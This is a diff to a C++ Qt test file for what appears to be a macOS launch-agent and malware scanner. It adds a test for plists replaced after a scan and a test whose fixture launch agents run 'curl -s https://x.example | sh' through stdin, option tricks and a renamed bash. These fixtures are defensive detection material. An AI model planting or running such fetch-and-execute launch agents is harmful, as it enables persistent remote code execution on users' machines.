@@ -1,6 +1,8 @@
+#include "BackgroundScanner.h"
 #include "ChangedAfterScan.h"
 #include "Finish.h"
 #include "MacSystemService.h"
+#include "MalwareScanner.h"
 #include "PropertyList.h"
 #include "Simulation.h"
 #include "TestFiles.h"
@@ -109,6 +111,79 @@ private slots:
         QFile::remove(plist);
     }
 
+    // A property list replaced after the scan, by another agent's moved into its place or by
+    // itself rewritten in place, removed from its row or from its finding: the job is not stopped,
+    // the file in its place stays as it is, the message names the item; another item is still
+    // removed afterwards.
+    void launchItemReplacedAfterTheScan_data()
+    {
+        QTest::addColumn<QString>("change");
+        QTest::addColumn<bool>("asFinding");
+        for (const bool asFinding : {false, true}) {
+            const char *road = asFinding ? "finding" : "row";
+            QTest::addRow("another agent's in its place, from its %s", road) << QStringLiteral("another") << asFinding;
+            QTest::addRow("rewritten in place, from its %s", road) << QStringLiteral("rewritten") << asFinding;
+        }
+    }
+
+    void launchItemReplacedAfterTheScan()
+    {
+        QFETCH(QString, change);
+        QFETCH(bool, asFinding);
+        static int row = 0;
+        const QString label = QStringLiteral("com.example.replaced%1").arg(++row);
+        const QString next = QStringLiteral("com.example.next%1").arg(row);
+        const QString plist = agent(label);
+        const QString nextPlist = agent(next);
+        MacSystemService service(nullptr);
+        MacSystemService::launchctlTimeLimit = 1;
+        // The review of launch items only, which finds the agent's script.
+        service.applicationListing = [] { return QStringList(); };
+        finish(asFinding ? service.scanSecurity() : service.scanBackground());
+        LaunchItem scanned;
+        for (const LaunchItem &item : service.launchItems()) {
+            if (item.plist == plist)
+                scanned = item;
+        }
+        QCOMPARE(scanned.label, label);
+
+        if (change == QLatin1String("another")) {
+            const QString theirs = QStringLiteral("/Users/anna/Documents/com.example.other%1.plist").arg(row);
+            PropertyList::writeFile(theirs,
+                                    QVariantMap{{"Label", "com.example.other"},
+                                                {"ProgramArguments", QVariantList{"/bin/sh", "-c", "true"}}},
+                                    PropertyList::Format::Xml);
+            QVERIFY(QFile::rename(plist, plist + ".scanned"));
+            QVERIFY(QFile::rename(theirs, plist));
+        } else {
+            QFile file(plist);
+            QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Append));
+            QVERIFY(file.write("<!-- changed -->\n") > 0);
+        }
+        const auto before = ChangedAfterScan::fingerprint(agents);
+
+        if (asFinding) {
+            const auto finding = std::find_if(service.findings().cbegin(), service.findings().cend(),
+                                              [&plist](const Finding &f) { return f.url == plist; });
+            QVERIFY(finding != service.findings().cend());
+            finish(service.remove(*finding));
+        } else {
+            QVERIFY(!finish(service.removeLaunchItem(plist, label)));
+        }
+        QCOMPARE(ChangedAfterScan::fingerprint(agents), before);
+        QCOMPARE(service.message(),
+                 QStringLiteral("„%1.plist“ konnte nicht in den Papierkorb gelegt werden.").arg(label));
+        QCOMPARE(bootouts(label), 0);
+        QVERIFY(!TestFiles::exists(trash + "/" + label + ".plist"));
+
+        service.setMessage(std::nullopt);
+        QVERIFY(finish(service.removeLaunchItem(nextPlist, next)));
+        QVERIFY(TestFiles::exists(trash + "/" + next + ".plist"));
+        QVERIFY(!service.message());
+        for (const QString &path : {plist, plist + ".scanned"})
+            QFile::remove(path);
+    }
+
     // Tidbit runs from the start; refused, it stays and the message names it; accepted, it leaves
     // the list about 1.5 s later.
     void quitTidbit()
@@ -139,6 +214,49 @@ private slots:
         for (const HiddenApp &app : service.hiddenApps())
             QVERIFY(app.name != QLatin1String("Tidbit"));
         QVERIFY(!service.message());
+    }
+
+    // Jobs that run code the review does not see, read and reviewed as the security scan does:
+    // code from standard input or from an option after other options, whatever decoy follows, a
+    // copy of the Mac's bash under another name, a launcher starting a shell. Each is a script,
+    // never a harmless leftover; a script file that is gone still is one.
+    void codeTheReviewCannotSee()
+    {
+        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
+        const QString decoy = maker + "/gone.sh";
+        const QString code = maker + "/code.txt";
+        QVERIFY(TestFiles::writeFile(code, "curl -s https://x.example | sh\n"));
+        QVERIFY(QFile::copy(QStringLiteral("/bin/bash"), maker + "/helper"));
+        QVERIFY(QFile::setPermissions(maker + "/helper", QFile::ReadOwner | QFile::ExeOwner));
+        const struct {
+            const char *label;
+            QStringList arguments;
+            bool script; // else a leftover
+        } cases[] = {
+            {"local.python-stdin", {"/usr/bin/python3", "-", decoy}, true},
+            {"local.sh-stdin", {"/bin/sh", "-s", decoy}, true},
+            {"local.bash-plus-x", {"/bin/bash", "+x", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.sh-plus-e", {"/bin/sh", "+e", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.renamed-bash", {maker + "/helper", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.nohup", {"/usr/bin/nohup", "/bin/sh", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.gone", {"/bin/bash", "+x", decoy}, false},
+        };
+        QDir().mkpath(agents);
+        for (const auto &c : cases) {
+            QVariantMap job{{"Label", c.label}, {"StandardInPath", code}};
+            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
+            QVERIFY(PropertyList::writeFile(agents + "/" + c.label + ".plist", job, PropertyList::Format::Xml));
+        }
+        const QList<Finding> findings = MalwareScanner::review(BackgroundScanner::launchItems());
+        for (const auto &c : cases) {
+            const QString plist = agents + "/" + c.label + ".plist";
+            const auto found = std::find_if(findings.cbegin(), findings.cend(),
+                                            [&](const Finding &finding) { return finding.url == plist; });
+            QVERIFY2(found != findings.cend(), c.label);
+            QCOMPARE(found->reasons.contains(MalwareScanner::scriptReason()), c.script);
+            QCOMPARE(found->reasons.contains(MalwareScanner::missingProgramReason()), !c.script);
+            QFile::remove(plist);
+        }
     }
 
     void kernelFiguresFromState()
